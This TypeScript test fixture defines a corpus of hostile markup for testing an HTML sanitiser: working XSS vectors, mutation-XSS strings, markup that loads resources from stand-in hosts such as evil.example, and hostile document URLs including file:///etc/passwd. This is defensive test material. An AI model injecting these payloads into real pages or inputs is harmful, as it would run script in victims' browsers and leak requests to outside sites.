// Our own corpus of hostile server texts: markup that tries to run a script (which would set the marker
// `window.__pwned`), markup that reads differently once parsed and serialised again (mutation XSS), and
// markup that makes the page load something from another site. Each entry is one text as the server might
// send it in an agreement, a name, a title, a plate or a note.

/** The global a vector sets when its script runs. */
export const marker = '__pwned'
/** Hosts that are neither the app's nor the platform's. */
export const outsideHosts = ['outside.invalid', 'evil.example']

/**
 * Free of quotes, spaces and angle brackets, so the same text fits into script bodies, quoted and
 * unquoted attributes and `javascript:` addresses without ending them early.
 */
const run = `window.${marker}=1`
/**
 * Drives both the host and the file number. The default host is picked before the count goes up,
 * so the first call gives v1 on outside.invalid, the second v2 on evil.example, and so on in turn.
 * The calls run while the arrays below are built, from top to bottom: an entry added with `away()`
 * renumbers those after it and swaps their hosts, so tests should not rely on a particular number.
 */
let count = 0
/** A fresh address on another site, so each load can be told apart. */
const away = (host = outsideHosts[count % 2]) => `http://${host}/v${++count}.png`

/**
 * `kind` says what to watch for: 'script' entries try to run code, 'mxss' entries change their
 * meaning when parsed again, and 'load' entries make the browser fetch an address. `html` is the
 * raw text, to be passed on unchanged, since odd spacing, control characters and unclosed tags are
 * part of the case.
 */
export interface Vector {
  kind: 'script' | 'mxss' | 'load'
  html: string
}

/**
 * Covers script elements, event handlers, script addresses in links and forms, nested documents,
 * SVG animation and Vue template syntax. The `srcdoc` entry sets the marker on `parent`, because
 * `window` inside a frame is the frame's own. The entries with double braces and `v-html` act only
 * if the text is compiled as a Vue template. Some entries never set the marker, such as the
 * `vbscript:` link, the `behavior` style and the images and form named after document members, so
 * for those a test has to look at the resulting markup as well.
 */
const scripts: string[] = [
  `<script>${run}</script>`,
  `<SCRIPT SRC=${away()}></SCRIPT>`,
  `<script type="module">${run}</script>`,
  `<img src=x onerror="${run}">`,
  `<img src=x OnErRoR=${run}>`,
  `<svg onload="${run}"></svg>`,
  `<svg><script>${run}</script></svg>`,
  `<svg><script href="data:text/javascript,${run}"></script></svg>`,
  `<body onload="${run}">`,
  `<details open ontoggle="${run}"><summary>x</summary></details>`,
  `<video src=x onerror="${run}"></video>`,
  `<audio src=x onerror="${run}"></audio>`,
  `<input autofocus onfocus="${run}">`,
  `<select autofocus onfocus="${run}"></select>`,
  `<textarea autofocus onfocus="${run}"></textarea>`,
  `<marquee onstart="${run}">x</marquee>`,
  `<iframe src="javascript:${run}"></iframe>`,
  `<iframe srcdoc="<script>parent.${marker}=1</script>"></iframe>`,
  `<object data="javascript:${run}"></object>`,
  `<embed src="javascript:${run}">`,
  `<a href="javascript:${run}">tap</a>`,
  `<a href=" JaVaScRiPt:${run}">tap</a>`,
  `<a href="jav&#x09;ascript:${run}">tap</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run}">tap</a>`,
  `<a href="data:text/html,<script>${run}</script>">tap</a>`,
  `<a href="vbscript:msgbox(1)">tap</a>`,
  `<form action="javascript:${run}"><button>go</button></form>`,
  `<button formaction="javascript:${run}">go</button>`,
  `<math><a xlink:href="javascript:${run}">tap</a></math>`,
  `<svg><a xlink:href="javascript:${run}"><text y="20">tap</text></a></svg>`,
  `<svg><animate onbegin="${run}" attributeName="x" dur="1s"></animate></svg>`,
  `<svg><set attributeName="onload" to="${run}"></set></svg>`,
  `<svg><animate attributeName="href" values="javascript:${run}"></animate><a><text y="20">x</text></a></svg>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${run}">`,
  `<base href="javascript:${run}//">`,
  `<div style="width:expression(${run})">x</div>`,
  `<div style="behavior:url(x.htc)">x</div>`,
  `<img src="x:alert(1)" onerror="eval(src)">`,
  `<img src=1 onerror=${run}//`,
  `<div onpointerenter="${run}" onmouseover="${run}">hover</div>`,
  `<p onclick="${run}">tap</p>`,
  `<template><img src=x onerror="${run}"></template>`,
  `<isindex action="javascript:${run}" type=image>`,
  `<object type="text/html" data="data:text/html,<script>parent.${marker}=1</script>"></object>`,
  `<link rel="import" href="${away()}">`,
  `<img src="x" onerror\u000b="${run}">`,
  `<img/src="x"/onerror="${run}">`,
  `<img src="x" onerror="&#119;indow.${marker}=1">`,
  `<body><img src=x onerror=${run}></body>`,
  `{{constructor.constructor('${run}')()}}`,
  `<div v-html="'<img src=x onerror=${run}>'"></div>`,
  `<img name="getElementById"><form id="__proto__"></form><img id="cookie">`,
]

/**
 * These depend on the parser's context. Inside `svg` or `math`, `style` content is parsed as
 * markup, while in plain HTML it is raw text, so an `img` may be mere text in one pass and an
 * element in the next. With `noscript`, a parser without scripting sees the `img` inside the
 * `title` attribute; one with scripting ends the raw text at the first closing tag and creates the
 * element. A check therefore has to parse the output again, not just inspect the first tree. The
 * one backtick is joined on as a string because it would end the template literal.
 */
const mutations: string[] = [
  `<svg></p><style><a id="</style><img src=1 onerror=${run}>">`,
  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=${run}&gt;">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${run}>`,
  `<noscript><p title="</noscript><img src=x onerror=${run}>">`,
  `<svg><p><style><img src=x onerror=${run}></style></p></svg>`,
  `<math><mi><table><mi><style><img src=x onerror=${run}>`,
  `<svg><![CDATA[><img src=x onerror=${run}>]]></svg>`,
  `<!--><img src=x onerror=${run}>-->`,
  `<!-- --!><img src=x onerror=${run}>-->`,
  `<title><img src=x onerror=${run}></title>`,
  `<textarea><img src=x onerror=${run}></textarea>`,
  `<xmp><img src=x onerror=${run}></xmp>`,
  `<noembed><img src=x onerror=${run}></noembed>`,
  `<iframe><img src=x onerror=${run}></iframe>`,
  `<a title="&lt;/a&gt;&lt;img src=x onerror=${run}&gt;">x</a>`,
  `<svg><style>&lt;img src=x onerror=${run}&gt;</style></svg>`,
  `<math><style><img src=x onerror=${run}></style></math>`,
  `<table><td><svg><foreignObject><img src=x onerror=${run}></foreignObject></svg></td></table>`,
  `<svg><foreignobject><p><style><img src=x onerror=${run}></style></p></foreignobject></svg>`,
  `<div id="1"><form id="test"></form><button form="test" formaction="javascript:${run}">X</button></div>`,
  `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${run}>"></style></h1>`,
  `<select><template><style><!--</style><a rel="--></template></select><img src onerror=${run}>">`,
  `<img src="x` + '`' + ` onerror=${run}>`,
  `<p>a</p\u0000><img src=x onerror=${run}>`,
  `<scr<script>ipt>${run}</scr</script>ipt>`,
]

/**
 * No script runs in the bulk of these, so the marker says nothing about them; what counts is
 * whether a request leaves or an outside address remains. Addresses within one entry differ too,
 * so a `srcset` with two candidates shows which was used. Entries written without `away()` test
 * spellings: upper case, a missing scheme, and backslashes, which browsers read as slashes in http
 * addresses. Backslashes are doubled in the source so that one reaches the HTML or CSS, where it
 * may split the word `url` for a plain text search.
 */
const loads: string[] = [
  `<img src="${away()}">`,
  `<img srcset="${away()} 1x, ${away()} 2x">`,
  `<img src="/static/logo.png" srcset="/static/logo.png 1x,${away()} 2x">`,
  `<picture><source srcset="${away()}"><img src="/static/logo.png"></picture>`,
  `<picture><source media="(min-width:1px)" srcset="${away()} 100w" sizes="1px"><img></picture>`,
  `<video poster="${away()}"></video>`,
  `<video src="${away()}" autoplay muted></video>`,
  `<video><source src="${away()}"><track src="${away()}"></video>`,
  `<audio src="${away()}" autoplay></audio>`,
  `<audio><source src="${away()}"></audio>`,
  `<table background="${away()}"><tr><td background="${away()}">x</td></tr></table>`,
  `<svg><image href="${away()}" width="10" height="10"/></svg>`,
  `<svg><image xlink:href="${away()}" width="10" height="10"/></svg>`,
  `<svg><filter id="f"><feImage href="${away()}"/></filter><rect filter="url(#f)" width="9" height="9"/></svg>`,
  `<svg><filter id="g"><feImage xlink:href="${away()}"/></filter></svg>`,
  `<svg><rect width="9" height="9" fill="url(${away()}#p)"/></svg>`,
  `<svg><rect width="9" height="9" stroke="url('${away()}#p')" filter="url(${away()}#f)"/></svg>`,
  `<svg><rect width="9" height="9" mask="url(${away()}#m)" clip-path="url(${away()}#c)"/></svg>`,
  `<svg><path d="M0 0L9 9" marker-end="url(${away()}#m)"/></svg>`,
  `<svg><use href="${away()}#shape"/></svg>`,
  `<svg><use xlink:href="${away()}#shape"/></svg>`,
  `<div style="background:url(${away()})">x</div>`,
  `<div style="background-image:url('${away()}')">x</div>`,
  `<div style="background:u\\72 l(${away()})">x</div>`,
  `<div style="list-style-image:url(${away()})">x</div>`,
  `<div style="cursor:url(${away()}),auto">x</div>`,
  `<div style="border-image:url(${away()}) 30">x</div>`,
  `<div style="mask-image:url(${away()})">x</div>`,
  `<div style="background-image:image-set('${away()}' 1x)">x</div>`,
  `<style>@import url(${away()});</style>`,
  `<style>p{background:url(${away()})}</style><p>x</p>`,
  `<style>@font-face{font-family:x;src:url(${away()})}</style>`,
  `<link rel="stylesheet" href="${away()}">`,
  `<link rel="prefetch" href="${away()}">`,
  `<link rel="preload" as="image" imagesrcset="${away()} 1x">`,
  `<meta http-equiv="refresh" content="0;url=${away()}">`,
  `<base href="http://${outsideHosts[0]}/"><img src="relative.png">`,
  `<iframe src="${away()}"></iframe>`,
  `<object data="${away()}"></object>`,
  `<embed src="${away()}">`,
  `<input type="image" src="${away()}">`,
  `<a href="${away()}" ping="${away()}">x</a>`,
  `<img lowsrc="${away()}" dynsrc="${away()}">`,
  `<body background="${away()}">`,
  `<img src="//${outsideHosts[1]}/protocol-relative.png">`,
  `<img src="http:\\\\${outsideHosts[0]}\\backslash.png">`,
  `<img src="  \t${away()}">`,
  `<img src="HTTP://${outsideHosts[0].toUpperCase()}/upper.png">`,
  `<img src="&#104;ttp://${outsideHosts[1]}/entity.png">`,
  `<img src="http://127.0.0.1:1/port.png">`,
  `<svg><script href="${away()}"></script></svg>`,
  `<math><maction actiontype="statusline" xlink:href="${away()}">x</maction></math>`,
  `<div><img src=${away()}></div>`,
  `<img srcset="${away()}">`,
  `<img srcset="/static/logo.png 1x,//${outsideHosts[0]}/set.png 2x">`,
]

/**
 * Built once when the module loads, so the addresses stay the same for all tests that share this
 * instance. The order is scripts, mutations, then loads, each in the order written above. `as
 * const` keeps `kind` a literal; widened to string, it would not fit `Vector`.
 */
export const hostileCorpus: Vector[] = [
  ...scripts.map((html) => ({ kind: 'script' as const, html })),
  ...mutations.map((html) => ({ kind: 'mxss' as const, html })),
  ...loads.map((html) => ({ kind: 'load' as const, html })),
]

/** True when the text names one of the outside hosts (the vectors' loads). */
export function namesOutside(text: string): boolean {
  const lower = text.toLowerCase()
  return outsideHosts.some((host) => lower.includes(host)) || lower.includes('127.0.0.1:1/')
}

/**
 * Document addresses a course might carry that the reader (or, on iPhones, the document download) must never
 * fetch: other sites in their many spellings, and script, data, blob and file addresses.
 */
export const hostileDocumentAddresses: string[] = [
  `http://${outsideHosts[0]}/course.pdf`,
  `https://${outsideHosts[1]}/kpt-app-2/course.pdf`,
  `//${outsideHosts[1]}/protocol-relative.pdf`,
  `  http://${outsideHosts[0]}/spaced.pdf`,
  `HTTP://${outsideHosts[0].toUpperCase()}/upper.pdf`,
  `http:\\\\${outsideHosts[1]}\\backslash.pdf`,
  `http://127.0.0.1:1/port.pdf`,
  `javascript:${run}//.pdf`,
  ` JaVaScRiPt:${run}//.pdf`,
  `data:application/pdf;base64,JVBERi0xLjQK`,
  `data:text/html,<script>${run}</script>.pdf`,
  `blob:http://${outsideHosts[0]}/1234.pdf`,
  `file:///etc/passwd?.pdf`,
  `vbscript:msgbox(1)//.pdf`,
]
